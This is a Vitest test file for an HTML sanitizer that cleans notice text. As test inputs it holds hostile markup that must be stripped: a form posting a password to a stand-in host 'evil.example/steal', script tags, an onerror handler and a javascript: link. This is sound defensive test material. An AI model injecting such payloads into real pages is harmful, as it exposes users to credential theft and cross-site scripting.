// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { loadSanitizer } from './richText';

describe('rich text sanitizer', () => {
  it.each([
    ['a form posting a password elsewhere', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>', ['<form', '<input', '<button', 'evil.example']],
    ['fields outside a form', '<textarea>备注</textarea><select><option>一</option></select>', ['<textarea', '<select', '<option']],
    ['a style sheet', '<style>body { display: none }</style>', ['<style', 'display']],
    ['SVG', '<svg><a href="#"><text>点此</text></a></svg>', ['<svg', '<text']],
    ['MathML', '<math><mi>x</mi></math>', ['<math', '<mi']],
    ['a script and handlers', '<script>alert(1)</script><img src="a.png" onerror="alert(1)"><a href="javascript:alert(1)">看</a>', ['<script', 'onerror', 'javascript:']],
  ])('drops %s', async (_name, html, gone) => {
    const sanitize = await loadSanitizer();
    // The rejected markup sits behind a plain paragraph, so one run shows both that the listed
    // fragments are gone and that their neighbour survives. A sanitizer that returned an empty
    // string would pass the loop and fail the last expectation.
    const clean = sanitize(`<p>通知正文</p>${html}`);
    for (const piece of gone) expect(clean).not.toContain(piece);
    expect(clean).toContain('<p>通知正文</p>');
  });

  it('keeps what a notice is written with', async () => {
    const sanitize = await loadSanitizer();
    const html = '<p><strong>标题</strong> <em>重点</em></p><ul><li>一</li></ul><p><a href="https://example.com/a">链接</a></p><p><img src="img/logo.png" alt="图"></p><table><tbody><tr><td>格</td></tr></tbody></table>';
    // Equality holds because the fixture is already in the form a parser writes back: double
    // quotes, an explicit tbody, and an alt on the picture. Without that alt, the hook would add
    // an empty one.
    expect(sanitize(html)).toBe(html);
  });
});
